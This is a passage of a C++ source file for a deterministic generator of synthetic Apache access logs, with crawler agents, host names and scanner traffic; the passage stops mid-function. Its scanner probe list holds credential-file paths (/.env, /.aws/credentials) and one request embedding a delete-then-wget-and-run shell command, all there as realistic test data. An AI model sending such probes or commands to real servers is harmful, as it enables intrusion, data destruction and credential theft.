// loggen [--shape=SHAPE] LINES OUTPUT [TAIL_LINES TAIL_OUTPUT]: writes LINES
// lines of an Apache combined access log to OUTPUT and, when asked, the
// TAIL_LINES lines that follow them to TAIL_OUTPUT (the same stream, so
// OUTPUT followed by TAIL_OUTPUT is exactly what 'loggen LINES+TAIL_LINES'
// would write; for the shapes of a month, whose pace LINES sets, what the
// same LINES would go on to write).
//
// Deterministic: a fixed seed and no other input, so every run writes the
// same bytes.  The shapes:
//
// site (the default): the spreads of a busy site over a few days: visits of
// a few hits each, about 5 % of them from a host not seen before (so about
// 50,000 distinct hosts per million lines), 20,000 pages with a long tail
// (Zipf), page views pulling in their images, style sheets and scripts,
// referrers from inside the site, from other sites and from search engines
// with their query words, current browsers and a few crawlers, and the usual
// status and size spreads.  Lines are in time order, one to a few per second.
//
// month: 30 days of a site, whatever LINES is: about 2 % of the lines from
// a host not seen before (20,000 hosts per million lines), a third of the
// hosts written as names (an access provider's, a hosting company's, a
// crawler's), 60,000 pages of which many take query strings (searches,
// product numbers, campaign tags, click ids), thousands of distinct agents
// (browser, version and device combinations, in-app browsers, tools) and
// referrers (search engines of many countries with their phrases and extra
// parameters, thousands of other sites, social links), a sixth of the
// visits from crawlers and scanners.
//
// names: the month's site with two fifths of the people's hosts written as
// names.
//
// bots: the month's site, but most lines from crawlers (each walking the
// whole site, pages that are gone included, from a few hosts of its own)
// and scanners probing for weak spots.
#include <cmath>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <string_view>
#include <vector>

namespace {

// xoshiro256** seeded by splitmix64: fast and the same on every machine.
struct Random {
  uint64_t s[4];
  explicit Random(uint64_t seed) {
    for (uint64_t &v : s) {
      seed += 0x9e3779b97f4a7c15ull;
      uint64_t z = seed;
      z = (z ^ (z >> 30)) * 0xbf58476d1ce4e5b9ull;
      z = (z ^ (z >> 27)) * 0x94d049bb133111ebull;
      v = z ^ (z >> 31);
    }
  }
  static uint64_t Rotl(uint64_t x, int k) { return (x << k) | (x >> (64 - k)); }
  uint64_t Next() {
    uint64_t result = Rotl(s[1] * 5, 7) * 9, t = s[1] << 17;
    s[2] ^= s[0];
    s[3] ^= s[1];
    s[1] ^= s[2];
    s[0] ^= s[3];
    s[2] ^= t;
    s[3] = Rotl(s[3], 45);
    return result;
  }
  uint32_t Below(uint32_t n) { return static_cast<uint32_t>(((Next() >> 32) * n) >> 32); }
  double Unit() { return static_cast<double>(Next() >> 11) * 0x1.0p-53; }
  bool Chance(double p) { return Unit() < p; }
};

// Zipf-like choice of 0..n-1 from a cumulative table (binary search).
struct Zipf {
  std::vector<double> cumulative;
  Zipf(uint32_t n, double exponent) : cumulative(n) {
    double sum = 0;
    for (uint32_t i = 0; i < n; i++) cumulative[i] = sum += 1.0 / std::pow(i + 1.0, exponent);
    for (double &c : cumulative) c /= sum;
  }
  uint32_t Pick(Random &r) const {
    double u = r.Unit();
    uint32_t lo = 0, hi = static_cast<uint32_t>(cumulative.size()) - 1;
    while (lo < hi) {
      uint32_t mid = (lo + hi) / 2;
      if (cumulative[mid] < u)
        lo = mid + 1;
      else
        hi = mid;
    }
    return lo;
  }
};

const char *const kSections[] = {"products", "support",   "docs",      "blog",    "news",  "shop",
                                 "about",    "downloads", "community", "careers", "press", "learn"};
const char *const kWords[] = {"linux",   "server",  "install", "guide",  "release", "notes",   "pricing",
                              "backup",  "network", "storage", "cloud",  "mobile",  "desktop", "security",
                              "update",  "faq",     "contact", "team",   "events",  "webinar", "partners",
                              "api",     "sdk",     "cli",     "config", "tuning",  "logs",    "reports",
                              "metrics", "alerts",  "billing", "login",  "account", "privacy", "terms"};
const char *const kResourceKinds[] = {"gif", "png", "jpg", "css", "js", "svg", "woff2", "ico"};

struct Page {
  std::string path;
  uint32_t size;   // bytes of a whole answer
  bool isPage;     // a page view (as opposed to an image or script)
  uint8_t embeds;  // resources fetched along with it
};

std::vector<Page> MakePages(uint32_t count) {
  Random r(0x5eed0001);
  std::vector<Page> pages;
  pages.reserve(count);
  pages.push_back({"/", 18000, true, 6});
  pages.push_back({"/favicon.ico", 1150, false, 0});
  pages.push_back({"/robots.txt", 120, false, 0});
  char buffer[256];
  for (uint32_t i = static_cast<uint32_t>(pages.size()); i < count; i++) {
    const char *section = kSections[r.Below(std::size(kSections))];
    const char *word = kWords[r.Below(std::size(kWords))];
    uint32_t kind = r.Below(100);
    if (kind < 55) {  // an HTML page, one or two levels deep
      if (r.Chance(0.5))
        std::snprintf(buffer, sizeof buffer, "/%s/%s-%u.html", section, word, i);
      else
        std::snprintf(buffer, sizeof buffer, "/%s/%s/%u.html", section, kWords[r.Below(std::size(kWords))],
                      i);
      pages.push_back({buffer, 4000 + r.Below(60000), true, static_cast<uint8_t>(r.Below(7))});
    } else if (kind < 62) {  // a script-made page
      std::snprintf(buffer, sizeof buffer, "/%s/%s%u.php", section, word, i);
      pages.push_back({buffer, 2000 + r.Below(30000), true, static_cast<uint8_t>(r.Below(5))});
    } else if (kind < 66) {  // a download
      std::snprintf(buffer, sizeof buffer, "/downloads/%s-%u.%u.tar.gz", word, i / 100, i % 100);
      pages.push_back({buffer, 200000 + r.Below(20000000), false, 0});
    } else {  // an image, style sheet, script or font
      const char *ext = kResourceKinds[r.Below(std::size(kResourceKinds) - 1)];
      std::snprintf(buffer, sizeof buffer, "/static/%s/%s%u.%s", section, word, i, ext);
      pages.push_back({buffer, 200 + r.Below(150000), false, 0});
    }
  }
  return pages;
}

// The status of an answer and its size.  The shares of the statuses other
// than 200 are cumulative, in per mille: 304, 404, 301, 302, 206, 403, 500.
struct StatusShares {
  uint32_t upTo[7];
};
const StatusShares kSiteStatuses{{70, 110, 125, 133, 138, 141, 143}};
const StatusShares kMonthStatuses{{70, 100, 115, 123, 128, 128, 131}};

void PickStatus(Random &r, const Page &p, const StatusShares &shares, uint32_t &status, uint64_t &size,
                bool &sizeDash) {
  const uint32_t *upTo = shares.upTo;
  uint32_t u = r.Below(1000);
  status = 200, size = p.size, sizeDash = false;
  if (u < upTo[0]) {
    status = 304, sizeDash = true;
  } else if (u < upTo[1]) {
    status = 404, size = 196 + r.Below(300);
  } else if (u < upTo[2]) {
    status = 301, size = 230 + r.Below(40);
  } else if (u < upTo[3]) {
    status = 302, sizeDash = r.Chance(0.5), size = 0;
  } else if (u < upTo[4]) {
    status = 206, size = 1 + r.Below(p.size);
  } else if (u < upTo[5]) {
    status = 403, size = 199;
  } else if (u < upTo[6]) {
    status = 500, size = 537;
  } else if (p.isPage || p.size <= 1000) {
    size = p.size + r.Below(200);  // pages made per request vary a little
  }
}

// The request's path and protocol (HTTP/2 at the odds given), the status,
// the size ("-" for none) and the referrer's opening quote.
void AppendRequestEnd(Random &r, std::string &out, std::string_view path, double http2, uint32_t status,
                      uint64_t size, bool sizeDash) {
  out += path;
  out += r.Chance(http2) ? " HTTP/2.0\" " : " HTTP/1.1\" ";
  out += std::to_string(status);
  out += ' ';
  if (sizeDash)
    out += '-';
  else
    out += std::to_string(size);
  out += " \"";
}

const char *const kAgents[] = {
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 "
    "Safari/537.36",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/130.0.0.0 "
    "Safari/537.36",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 "
    "Safari/537.36 Edg/131.0.0.0",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:133.0) Gecko/20100101 Firefox/133.0",
    "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/18.1 "
    "Safari/605.1.15",
    "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 "
    "Safari/537.36",
    "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 Safari/537.36",
    "Mozilla/5.0 (X11; Ubuntu; Linux x86_64; rv:133.0) Gecko/20100101 Firefox/133.0",
    "Mozilla/5.0 (iPhone; CPU iPhone OS 18_1 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) "
    "Version/18.1 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.6778.81 "
    "Mobile Safari/537.36",
    "Mozilla/5.0 (Linux; Android 14; SM-S918B) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/130.0.6723.107 "
    "Mobile Safari/537.36",
    "Mozilla/5.0 (iPad; CPU OS 17_7 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.6 "
    "Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
    "Mozilla/5.0 (compatible; bingbot/2.0; +http://www.bing.com/bingbot.htm)",
    "Mozilla/5.0 (compatible; YandexBot/3.0; +http://yandex.com/bots)",
    "curl/8.5.0",
};
// Shares of the agents above, in per mille.
const uint32_t kAgentShares[] = {230, 90, 80, 60, 60, 40, 30, 20, 150, 110, 50, 20, 30, 15, 10, 5};

const char *const kSearchEngines[] = {
    "https://www.google.com/search?q=", "https://www.bing.com/search?q=",
    "https://duckduckgo.com/?q=",       "https://search.yahoo.com/search?p=",
    "https://www.ecosia.org/search?q=", "https://yandex.com/search/?text="};
const char *const kOtherSites[] = {"https://news.ycombinator.com/item?id=",
                                   "https://www.reddit.com/r/linux/comments/",
                                   "https://stackoverflow.com/questions/",
                                   "https://forum.example.org/thread/",
                                   "https://t.co/",
                                   "https://lwn.net/Articles/"};

const char *const kMonths[] = {"Jan", "Feb", "Mar", "Apr", "May", "Jun",
                               "Jul", "Aug", "Sep", "Oct", "Nov", "Dec"};

// Host number to address: a bijection of 32 bits, so distinct numbers give
// distinct addresses; one host in twenty-five speaks IPv6.
int FormatHost(uint32_t host, char *out) {
  uint32_t x = (host + 0x3c6ef372u) * 0x9e3779b1u;
  x ^= x >> 15;
  x *= 0x85ebca77u;
  x ^= x >> 13;
  if (host % 25 == 7) return std::sprintf(out, "2001:db8:%x:%x::%x", x >> 16, x & 0xffff, host % 251 + 1);
  return std::sprintf(out, "%u.%u.%u.%u", x >> 24, (x >> 16) & 255, (x >> 8) & 255, x & 255);
}

struct Clock {
  int64_t epoch;  // seconds since 1970, UTC
  char text[48] = {};
  int64_t textFor = -1;
  const char *Text() {
    if (textFor != epoch) {
      int64_t days = epoch / 86400, rest = epoch % 86400;
      // Civil date from days (Howard Hinnant's algorithm).
      int64_t z = days + 719468, era = z / 146097, doe = z - era * 146097;
      int64_t yoe = (doe - doe / 1460 + doe / 36524 - doe / 146096) / 365;
      int64_t doy = doe - (365 * yoe + yoe / 4 - yoe / 100), mp = (5 * doy + 2) / 153;
      int day = static_cast<int>(doy - (153 * mp + 2) / 5 + 1),
          month = static_cast<int>(mp < 10 ? mp + 3 : mp - 9);
      int64_t year = yoe + era * 400 + (month <= 2);
      std::snprintf(text, sizeof text, "%02d/%s/%04lld:%02lld:%02lld:%02lld +0000", day, kMonths[month - 1],
                    static_cast<long long>(year), static_cast<long long>(rest / 3600),
                    static_cast<long long>(rest / 60 % 60), static_cast<long long>(rest % 60));
      textFor = epoch;
    }
    return text;
  }
};

struct Generator {
  Random r{20261215};
  std::vector<Page> pages = MakePages(20000);
  Zipf pagePick{20000, 1.05};
  Zipf returning{4096, 0.9};        // how far back a returning host was new
  std::vector<uint32_t> resources;  // indexes of non-page entries
  uint32_t hosts = 0;
  Clock clock{1793491200, {}};  // 1 Nov 2026 00:00:00 UTC
  // The visit being written.
  uint32_t host = 0, agent = 0, hitsLeft = 0, lastPage = 0;
  std::vector<uint32_t> pendingEmbeds;

  Generator() {
    for (uint32_t i = 0; i < pages.size(); i++)
      if (!pages[i].isPage) resources.push_back(i);
  }

  uint32_t PickAgent() {
    uint32_t u = r.Below(1000), sum = 0;
    for (uint32_t i = 0; i < std::size(kAgentShares); i++)
      if (u < (sum += kAgentShares[i])) return i;
    return 0;
  }

  void StartVisit() {
    // About 36 % of visits come from a new host; a visit averages 7 hits,
    // which gives the 5 % of distinct hosts among the lines.
    if (hosts == 0 || r.Chance(0.365)) {
      host = hosts++;
    } else {
      uint32_t back = returning.Pick(r) * (1 + hosts / 4096) + r.Below(1 + hosts / 4096);
      host = back < hosts ? hosts - 1 - back : r.Below(hosts);
    }
    agent = PickAgent();
    hitsLeft = 1 + r.Below(4);
    lastPage = UINT32_MAX;
    pendingEmbeds.clear();
  }

  void Referrer(std::string &out) {
    uint32_t kind = r.Below(100);
    if (lastPage != UINT32_MAX && kind < 60) {
      out += "https://www.example.com";
      out += pages[lastPage].path;
    } else if (kind < 72) {
      out += '-';
    } else if (kind < 92) {
      out += kSearchEngines[r.Below(std::size(kSearchEngines))];
      uint32_t words = 1 + r.Below(3);
      for (uint32_t w = 0; w < words; w++) {
        if (w) out += '+';
        out += kWords[r.Below(std::size(kWords))];
      }
    } else {
      out += kOtherSites[r.Below(std::size(kOtherSites))];
      out += std::to_string(1000 + r.Below(900000));
    }
  }

  void Line(std::string &out) {
    if (hitsLeft == 0 && pendingEmbeds.empty()) StartVisit();
    uint32_t page;
    bool embedded = !pendingEmbeds.empty();
    if (embedded) {
      page = pendingEmbeds.back();
      pendingEmbeds.pop_back();
    } else {
      page = pagePick.Pick(r);
      hitsLeft--;
    }
    const Page &p = pages[page];
    uint32_t status;
    uint64_t size;
    bool sizeDash;
    PickStatus(r, p, kSiteStatuses, status, size, sizeDash);
    char hostText[64];
    FormatHost(host, hostText);
    out += hostText;
    out += " - - [";
    out += clock.Text();
    out += "] \"";
    out += r.Chance(0.03) && p.isPage ? "POST " : (r.Chance(0.005) ? "HEAD " : "GET ");
    AppendRequestEnd(r, out, p.path, 0.3, status, size, sizeDash);
    if (embedded) {
      out += "https://www.example.com";
      out += pages[lastPage].path;
    } else {
      Referrer(out);
    }
    out += "\" \"";
    out += kAgents[agent];
    out += "\"\n";
    if (!embedded && p.isPage && status == 200) {
      lastPage = page;
      for (uint32_t e = 0; e < p.embeds; e++) pendingEmbeds.push_back(resources[r.Below(resources.size())]);
    }
    // One to a few lines a second.
    if (r.Below(3) == 0) clock.epoch += 1 + (r.Below(8) == 0);
  }
};

// The month's site, for the shapes "month" and "bots".

const char *const kTopLevels[] = {"com", "net", "de", "fr", "jp", "br", "co.uk",  "cn", "it",
                                  "nl",  "ru",  "pl", "es", "ca", "in", "com.au", "se", "org"};
const char *const kMoreWords[] = {"alpha", "river", "stone", "green", "north", "delta", "pixel", "orbit",
                                  "maple", "cedar", "lunar", "solar", "rapid", "prime", "urban", "coast",
                                  "vista", "nova",  "echo",  "zen",   "atlas", "forge", "spark", "harbor"};
const char *const kPhones[] = {"SM-S918B", "SM-A546B", "SM-G991B", "Pixel 7",   "Pixel 8 Pro", "M2101K6G",
                               "CPH2451",  "RMX3710",  "moto g54", "2201117TY", "SM-T870",     "VOG-L29"};
const char *const kCampaigns[] = {"newsletter", "spring", "launch", "retarget", "brand", "partner"};

// A word of the site's vocabulary: the site's own words and some more.
const char *Word(Random &r) {
  uint32_t i = r.Below(std::size(kWords) + std::size(kMoreWords));
  return i < std::size(kWords) ? kWords[i] : kMoreWords[i - std::size(kWords)];
}

void AppendToken(Random &r, std::string &out, uint32_t length) {
  static const char kChars[] = "abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789_-";
  for (uint32_t i = 0; i < length; i++) out += kChars[r.Below(64)];
}

// The agents of people: browser, version, system and device combinations,
// most popular first (picked by Zipf).
std::vector<std::string> MakeAgents(uint32_t count) {
  Random r(0x5eed0002);
  std::vector<std::string> agents;
  char b[512];
  while (agents.size() < count) {
    uint32_t kind = r.Below(100), major = 109 + r.Below(23), build = 5000 + r.Below(1800),
             patch = r.Below(220);
    if (kind < 30) {
      const char *system = r.Chance(0.85)
                               ? "Windows NT 10.0; Win64; x64"
                               : (r.Chance(0.5) ? "Macintosh; Intel Mac OS X 10_15_7" : "X11; Linux x86_64");
      std::snprintf(
          b, sizeof b,
          "Mozilla/5.0 (%s) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/%u.0.%u.%u Safari/537.36%s", system,
          major, build, patch, r.Chance(0.2) ? " Edg/131.0.2903.86" : "");
    } else if (kind < 52) {
      std::snprintf(
          b, sizeof b,
          "Mozilla/5.0 (Linux; Android %u; %s) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/%u.0.%u.%u "
          "Mobile Safari/537.36",
          10 + r.Below(5), kPhones[r.Below(std::size(kPhones))], major, build, patch);
    } else if (kind < 68) {
      uint32_t ios = 15 + r.Below(4), minor = r.Below(7);
      std::snprintf(b, sizeof b,
                    "Mozilla/5.0 (%s; CPU %s %u_%u like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) "
                    "Version/%u.%u Mobile/15E148 Safari/604.1",
                    r.Chance(0.8) ? "iPhone" : "iPad", r.Chance(0.8) ? "iPhone OS" : "OS", ios, minor, ios,
                    minor);
    } else if (kind < 80) {
      uint32_t version = 100 + r.Below(34);
      const char *system = r.Chance(0.7) ? "Windows NT 10.0; Win64; x64" : "X11; Ubuntu; Linux x86_64";
      std::snprintf(b, sizeof b, "Mozilla/5.0 (%s; rv:%u.0) Gecko/20100101 Firefox/%u.0", system, version,
                    version);
    } else if (kind < 88) {
      uint32_t version = 15 + r.Below(4), minor = r.Below(7);
      std::snprintf(
          b, sizeof b,
          "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_%u) AppleWebKit/605.1.15 (KHTML, like Gecko) "
          "Version/%u.%u Safari/605.1.15",
          r.Below(8), version, minor);
    } else if (kind < 93) {  // an app's own browser
      std::snprintf(
          b, sizeof b,
          "Mozilla/5.0 (iPhone; CPU iPhone OS 17_%u like Mac OS X) AppleWebKit/605.1.15 (KHTML, like "
          "Gecko) Mobile/15E148 [FBAN/FBIOS;FBAV/%u.0.0.%u.%u;FBBV/%u;FBDV/iPhone14,%u;FBMD/iPhone;FBSN/"
          "iOS;FBSV/17.%u;FBSS/3;FBLC/en_US;FBOP/5]",
          r.Below(7), 400 + r.Below(90), r.Below(60), r.Below(120), 500000000 + r.Below(99999999), r.Below(8),
          r.Below(7));
    } else if (kind < 96) {  // an old browser
      std::snprintf(b, sizeof b, "Mozilla/%s (compatible; MSIE %u.0; Windows NT %s; Trident/%u.0)",
                    r.Chance(0.5) ? "4.0" : "5.0", 6 + r.Below(5), r.Chance(0.5) ? "6.1" : "5.1",
                    4 + r.Below(3));
    } else {  // a tool
      static const char *const kTools[] = {
          "python-requests/2.%u.%u", "curl/7.%u.%u",    "Wget/1.%u.%u",
          "okhttp/4.%u.%u",          "Java/1.8.0_%u%u", "Go-http-client/%u.%u"};
      std::snprintf(b, sizeof b, kTools[r.Below(std::size(kTools))], r.Below(40), r.Below(10));
    }
    agents.emplace_back(b);
  }
  return agents;
}

struct Crawler {
  const char *agent;
  const char *name;  // the printf pattern of its hosts' names (4 bytes of the address), or null for numbers
  uint32_t share;    // of the crawlers' visits, in per mille
  uint32_t hosts;    // how many hosts it crawls from
};
const Crawler kCrawlers[] = {
    {"Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
     "crawl-%u-%u-%u-%u.googlebot.com", 170, 120},
    {"Mozilla/5.0 (Linux; Android 6.0.1; Nexus 5X Build/MMB29P) AppleWebKit/537.36 (KHTML, like Gecko) "
     "Chrome/131.0.6778.85 Mobile Safari/537.36 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
     "crawl-%u-%u-%u-%u.googlebot.com", 120, 120},
    {"Mozilla/5.0 (compatible; bingbot/2.0; +http://www.bing.com/bingbot.htm)",
     "msnbot-%u-%u-%u-%u.search.msn.com", 110, 200},
    {"Mozilla/5.0 (compatible; YandexBot/3.0; +http://yandex.com/bots)", "%u-%u-%u-%u.spider.yandex.com", 50,
     60},
    {"Mozilla/5.0 (compatible; Baiduspider/2.0; +http://www.baidu.com/search/spider.html)",
     "baiduspider-%u-%u-%u-%u.crawl.baidu.com", 40, 80},
    {"Mozilla/5.0 (compatible; AhrefsBot/7.0; +http://ahrefs.com/robot/)", nullptr, 90, 300},
    {"Mozilla/5.0 (compatible; SemrushBot/7~bl; +http://www.semrush.com/bot.html)", nullptr, 80, 250},
    {"Mozilla/5.0 (compatible; MJ12bot/v1.4.8; http://mj12bot.com/)", nullptr, 50, 900},
    {"Mozilla/5.0 (compatible; DotBot/1.2; +https://opensiteexplorer.org/dotbot; help@moz.com)", nullptr, 30,
     40},
    {"Mozilla/5.0 (Linux; Android 7.0;) AppleWebKit/537.36 (KHTML, like Gecko) Mobile Safari/537.36 "
     "(compatible; "
     "PetalBot;+https://webmaster.petalsearch.com/site/petalbot)",
     "petalbot-%u-%u-%u-%u.petalsearch.com", 40, 100},
    {"Mozilla/5.0 AppleWebKit/537.36 (KHTML, like Gecko; compatible; GPTBot/1.2; +https://openai.com/gptbot)",
     nullptr, 40, 60},
    {"Mozilla/5.0 (Linux; Android 5.0) AppleWebKit/537.36 (KHTML, like Gecko) Mobile Safari/537.36 "
     "(compatible; "
     "Bytespider; spider-feedback@bytedance.com)",
     nullptr, 40, 400},
    {"Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_5) AppleWebKit/605.1.15 (KHTML, like Gecko) "
     "Version/13.1.1 "
     "Safari/605.1.15 (Applebot/0.1; +http://www.apple.com/go/applebot)",
     "%u-%u-%u-%u.applebot.apple.com", 20, 40},
    {"facebookexternalhit/1.1 (+http://www.facebook.com/externalhit_uatext.php)", nullptr, 20, 80},
    {"Mozilla/5.0 (compatible; DuckDuckBot-Https/1.1; https://duckduckgo.com/duckduckbot)", nullptr, 10, 10},
    {"Mozilla/5.0 (compatible; SeznamBot/4.0; "
     "+https://o-seznam.cz/napoveda/vyhledavani/en/seznambot-crawler/)",
     "fulltextrobot-%u-%u-%u-%u.seznam.cz", 10, 20},
    {"Mozilla/5.0 (compatible; UptimeRobot/2.0; http://www.uptimerobot.com/)", nullptr, 20, 12},
    {"Mozilla/5.0 (compatible; BLEXBot/1.0; +http://webmeup-crawler.com/)", nullptr, 10, 30},
    {"Mozilla/5.0 (compatible; DataForSeoBot/1.0; +https://dataforseo.com/dataforseo-bot)", nullptr, 10, 50},
    {"Screaming Frog SEO Spider/19.4", nullptr, 5, 5},
    {"Mozilla/5.0 (compatible; archive.org_bot +http://archive.org/details/archive.org_bot)",
     "crawl%u-%u-%u-%u.us.archive.org", 10, 20},
    {"Sogou web spider/4.0(+http://www.sogou.com/docs/help/webmasters.htm#07)", nullptr, 5, 30},
    {"Mozilla/5.0 (compatible; Qwantify/2.4w; +https://www.qwant.com/)/2.4w", nullptr, 5, 10},
    {"serpstatbot/2.1 (advanced backlink tracking bot; https://serpstatbot.com/; abuse@serpstatbot.com)",
     nullptr, 5, 20},
};
// What scanners ask for (none of them a worm the product knows by its page:
// the independent count does not follow the worm filter).
const char *const kProbes[] = {"/wp-login.php",
                               "/xmlrpc.php",
                               "/.env",
                               "/.git/config",
                               "/wp-admin/setup-config.php",
                               "/phpmyadmin/index.php",
                               "/admin/config.php",
                               "/vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php",
                               "/cgi-bin/luci/;stok=/locale",
                               "/boaform/admin/formLogin",
                               "/HNAP1/",
                               "/solr/admin/info/system?wt=json",
                               "/actuator/health",
                               "/.aws/credentials",
                               "/server-status",
                               "/owa/auth/logon.aspx",
                               "/index.php?s=/Index/\\think\\app/invokefunction",
                               "/shell?cd+/tmp;rm+-rf+*;wget+http://203.0.113.9/jaws;sh+/tmp/jaws",
                               "/wp-content/plugins/wp-file-manager/readme.txt",
                               "/api/v1/pods",
                               "/config.json",
                               "/backup.zip",
                               "/db.sql"};
const char *const kScanAgents[] = {
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/81.0.4044.129 "
    "Safari/537.36",
    "Mozilla/5.0 zgrab/0.x",
    "python-requests/2.31.0",
    "Go-http-client/1.1",
    "-",
    "Mozilla/5.0 (l9scan/2.0.9; +https://leakix.net)",
    "masscan/1.3 (https://github.com/robertdavidgraham/masscan)",
    "Mozilla/5.0 (compatible; CensysInspect/1.1; "
    "+https://about.censys.io/)"};

// The address bytes of host number HOST (FormatHost's bijection).
uint32_t HostAddress(uint32_t host) {
  uint32_t x = (host + 0x3c6ef372u) * 0x9e3779b1u;
  x ^= x >> 15;
  x *= 0x85ebca77u;
  x ^= x >> 13;
  return x;
}

// A person's host, as a number or as its provider's name for it: a third
// of the hosts, or two fifths with fifths.
void AppendPersonHost(uint32_t host, std::string &out, bool fifths) {
  char b[160];
  uint32_t x = HostAddress(host), a = x >> 24, bb = (x >> 16) & 255, c = (x >> 8) & 255, d = x & 255;
  if (fifths ? host % 5 >= 2 : host % 3 != 1) {
    FormatHost(host, b);
    out += b;
    return;
  }
  const char *top = kTopLevels[(x >> 3) % std::size(kTopLevels)];
  switch ((x >> 8) % 9) {
    case 0:
      std::snprintf(b, sizeof b, "c-%u-%u-%u-%u.hsd1.%s.comcast.net", a, bb, c, d, (x & 1) ? "ca" : "ma");
      break;
    case 1:
      std::snprintf(b, sizeof b, "p%08x.dip0.t-ipconnect.de", x);
      break;
    case 2:
      std::snprintf(b, sizeof b, "%u-%u-%u-%u.dynamic.%s-net.%s", d, c, bb, a, kMoreWords[a % 24], top);
      break;
    case 3:
      std::snprintf(b, sizeof b, "ec2-%u-%u-%u-%u.compute-1.amazonaws.com", a, bb, c, d);
      break;
    case 4:
      std::snprintf(b, sizeof b, "host%u-%u-%u-%u.range%u-%u.btcentralplus.com", d, c, bb, a, a, bb);
      break;
    case 5:
      std::snprintf(b, sizeof b, "%u.%u.%u.%u.broad.%s.dynamic.163data.com.cn", d, c, bb, a,
                    (x & 2) ? "gz" : "sh");
      break;
    case 6:
      std::snprintf(b, sizeof b, "cpe-%u-%u-%u-%u.%s.res.rr.com", a, bb, c, d, (x & 4) ? "nyc" : "socal");
      break;
    case 7:
      std::snprintf(b, sizeof b, "static.%u.%u.%u.%u.clients.your-server.de", d, c, bb, a);
      break;
    default:
      std::snprintf(b, sizeof b, "%s%u.%s.%s", kMoreWords[d % 24], c * 256 + d, kWords[bb % 35], top);
      break;
  }
  out += b;
}

struct MonthSite {
  Random r;
  double crawlerVisits;  // the share of visits from crawlers and scanners
  bool namedFifths;      // two fifths of the people's hosts as names, not a third
  std::vector<Page> pages = MakePages(60000);
  Zipf pagePick{60000, 0.95};
  std::vector<std::string> agents = MakeAgents(12000);
  Zipf agentPick{12000, 0.9};
  Zipf returning{8192, 0.9};
  Zipf sitePick{4000, 1.0};
  std::vector<uint32_t> resources, hostAgents;
  uint32_t hosts = 0;
  uint64_t line = 0;
  int64_t start = 1793491200;  // 1 Nov 2026 00:00:00 UTC
  double secondsPerLine;
  Clock clock{1793491200, {}};
  // The visit being written.
  uint32_t host = 0, hitsLeft = 0, lastPage = 0, crawler = 0;
  enum Kind { kPerson, kCrawler, kScanner } kind = kPerson;
  std::string lastPath, hostText;
  std::vector<uint32_t> pendingEmbeds;

  MonthSite(bool bots, uint64_t lines, bool names = false)
      : r(bots ? 20261216 : 20261217),
        crawlerVisits(bots ? 0.45 : 0.06),
        namedFifths(names),
        secondsPerLine(30.0 * 86400 / static_cast<double>(lines ? lines : 1)) {
    for (uint32_t i = 0; i < pages.size(); i++)
      if (!pages[i].isPage) resources.push_back(i);
  }

  // A page's path with its query string, if it takes one.
  void AppendPath(uint32_t page, std::string &out) {
    const std::string &path = pages[page].path;
    out += path;
    if (path.size() > 4 && path.compare(path.size() - 4, 4, ".php") == 0) {
      switch (page % 4) {
        case 0:
          out += "?q=";
          out += Word(r);
          if (r.Chance(0.6)) (out += '+') += Word(r);
          if (r.Chance(0.3)) out += "&page=" + std::to_string(2 + r.Below(20));
          break;
        case 1:
          out += "?id=" + std::to_string(r.Below(200000));
          break;
        case 2:
          out += "?id=" + std::to_string(r.Below(5000)) + "&lang=" + (r.Chance(0.5) ? "en" : "de");
          break;
        default:
          break;
      }
    }
  }

  void Landing(std::string &out, bool fromSearch, bool fromSocial) {
    if (fromSocial && r.Chance(0.7)) {
      out += out.find('?') == std::string::npos ? "?fbclid=" : "&fbclid=";
      AppendToken(r, out, 32);
    } else if (!fromSearch && r.Chance(0.12)) {
      out += out.find('?') == std::string::npos ? "?utm_source=" : "&utm_source=";
      out += kCampaigns[r.Below(std::size(kCampaigns))];
      out += "&utm_medium=email&utm_campaign=" + std::to_string(2026000 + r.Below(400));
    }
  }

  void StartVisit() {
    double u = r.Unit();
    pendingEmbeds.clear();
    lastPage = UINT32_MAX;
    if (u < crawlerVisits * 0.85) {
      kind = kCrawler;
      uint32_t pick = r.Below(1000), sum = 0;
      crawler = 0;
      for (uint32_t i = 0; i < std::size(kCrawlers); i++)
        if (pick < (sum += kCrawlers[i].share)) {
          crawler = i;
          break;
        }
      hitsLeft = 5 + r.Below(60);
      // The crawler's hosts: a range of its own.
      const Crawler &c = kCrawlers[crawler];
      uint32_t x = HostAddress(0x40000000u + crawler * 4096 + r.Below(c.hosts));
      char b[160];
      uint32_t a = 20 + crawler * 7 % 200, bb = (x >> 16) & 255, cc = (x >> 8) & 15, d = x & 255;
      if (c.name)
        std::snprintf(b, sizeof b, c.name, a, bb, cc, d);
      else
